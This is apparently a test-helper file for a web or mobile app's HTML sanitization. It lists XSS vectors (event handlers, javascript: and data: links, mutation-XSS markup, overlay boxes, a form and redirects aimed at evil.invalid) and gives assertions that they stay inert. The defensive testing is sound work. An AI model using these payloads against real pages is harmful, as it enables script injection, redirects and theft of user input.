import { expect } from 'vitest';
import type { Page } from 'playwright-core';

/**
 * Hostile HTML as a service might send it. Each vector that ran would set `window.__ran`; each one
 * that navigated would take the page off the app's address; each one that escaped its box would
 * cover the app's own controls.
 */
export const HOSTILE_HTML: readonly [name: string, html: string][] = [
  ['script', `<script>window.__ran = 'script'</script>`],
  ['img onerror', `<img src="nowhere.png" onerror="window.__ran = 'onerror'">`],
  ['svg onload', `<svg onload="window.__ran = 'svg-onload'"><script>window.__ran = 'svg-script'</script></svg>`],
  ['body onload', `<body onload="window.__ran = 'body-onload'">`],
  ['details ontoggle', `<details open ontoggle="window.__ran = 'toggle'"><summary>摘要</summary></details>`],
  ['video source onerror', `<video><source onerror="window.__ran = 'source'"></video>`],
  ['javascript link', `<p><a class="hostile-link" href="javascript:window.__ran = 'js-link'">链接一</a></p>`],
  ['javascript link with an entity', `<p><a class="hostile-link" href="jav&#x09;ascript:window.__ran = 'entity-link'">链接二</a></p>`],
  ['data:text/html link', `<p><a class="hostile-link" href="data:text/html,<script>window.__ran = 'data-link'</script>">链接三</a></p>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.__ran = 'srcdoc'</script>"></iframe>`],
  ['object and embed', `<object data="data:text/html,<script>parent.__ran = 'object'</script>"></object><embed src="data:text/html,x">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=http://evil.invalid/">`],
  ['base href', `<base href="http://evil.invalid/">`],
  ['form action', `<form action="http://evil.invalid/steal"><input name="q" value="1"><button>提交</button></form>`],
  ['style with url()', `<style>body { background: url(http://evil.invalid/x.png) } #app-tabbar { display: none }</style>`],
  ['mutating markup (noscript)', `<noscript><p title="</noscript><img src=x onerror=window.__ran='mxss-noscript'>"></noscript>`],
  ['mutating markup (svg style)', `<svg></p><style><a id="</style><img src=1 onerror=window.__ran='mxss-svg'>">`],
  ['mutating markup (math)', `<math><mtext><table><mglyph><style><img src=x onerror=window.__ran='mxss-math'>`],
  ['a target=_self', `<p><a class="hostile-link" href="http://evil.invalid/self" target="_self">链接四</a></p>`],
  [
    'a link covering the whole screen',
    `<a href="http://evil.invalid/cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;display:block;background:rgba(255,0,0,.3)">覆盖</a>`,
  ],
  ['a huge absolute box', `<div style="position:absolute;top:-400px;left:-400px;width:5000px;height:5000px;z-index:99999;background:#0f0">盖住</div>`],
  ['a transformed box', `<div style="transform:scale(40);transform-origin:0 0;color:red">放大</div>`],
  ['the app\u2019s own classes', `<div class="popover-backdrop tabbar shell">借用样式</div>`],
];

/** All the vectors in one body, after a paragraph the journey can wait for. */
export function hostileBody(marker = '正文第一段'): string {
  return `<p>${marker}</p>${HOSTILE_HTML.map(([, html]) => html).join('\n')}`;
}

/** Plain text that must show as itself wherever the app shows a title, a name or a search result. */
export const HOSTILE_TEXT = `<img src=x onerror="window.__ran='text'">标题<script>window.__ran='text-script'</script>`;

/**
 * Where the app shows plain text (a title, a name, a search result, a message), the corpus text
 * shows as the characters it is, and nothing of it ran or became an element.
 */
export async function expectShownAsText(page: Page, scope: string) {
  await expect.poll(() => page.locator(scope).first().innerText(), { timeout: 8000 }).toContain('<img src=x onerror=');
  expect(await page.locator(scope).first().innerText()).toContain('<script>');
  expect(await page.locator(`${scope} img[src="x"], ${scope} script`).count()).toBe(0);
  expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined();
}

/** The app's own controls on a screen: a tap at the centre of each must still reach it. */
const OWN_CONTROLS = ['.app-header__back', '.app-header__title'];

/**
 * After hostile HTML was shown inside `scope` (a window): nothing ran, the page did not navigate,
 * the links open nothing inside the app, and nothing of it lies over the screen's header or its
 * back control.
 */
export async function expectHostileHtmlHarmless(page: Page, scope: string, { box = '.rich-text' }: { box?: string } = {}) {
  const address = page.url();
  // The app's own waiting dialog may still be closing; only what the service sent is judged here.
  await expect.poll(() => page.locator('ion-loading').count(), { timeout: 8000 }).toBe(0);
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined();
  const dangerous = ['script', 'iframe', 'object', 'embed', 'form', 'meta', 'base', 'style'].map((tag) => `${scope} ${box} ${tag}`).join(', ');
  expect(await page.locator(dangerous).count()).toBe(0);
  // The editor marks each of its links to open in a new window (never in the app's page); nothing else may aim a link.
  const aimed = box === '.ql-editor' ? '[target]:not(a[target="_blank"][rel~="noopener"])' : '[target]';
  expect(await page.locator(`${scope} [onerror], ${scope} [onload], ${scope} [ontoggle], ${scope} ${box} ${aimed}`).count()).toBe(0);

  // Polled: a waiting dialog of the app's own passes over now and then, what the service sent stays.
  for (const control of OWN_CONTROLS) {
    const reached = () => page.evaluate(
      ({ control, scope }) => {
        const own = document.querySelector(`${scope} ${control}`);
        if (!own) return 'absent';
        const box = own.getBoundingClientRect();
        const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
        return hit && (hit === own || own.contains(hit)) ? 'reached' : `covered by ${hit?.outerHTML.slice(0, 80)}`;
      },
      { control, scope },
    );
    await expect.poll(async () => [control, await reached()], { timeout: 5000 }).toEqual([control, 'reached']);
  }

  // Every link that survived opens outside the app, never in its page.
  const links = page.locator(`${scope} ${box} a`);
  const count = await links.count();
  for (let i = 0; i < count; i++) await links.nth(i).click({ force: true }).catch(() => {});
  await page.waitForTimeout(300);
  expect(page.url()).toBe(address);
  expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined();
}
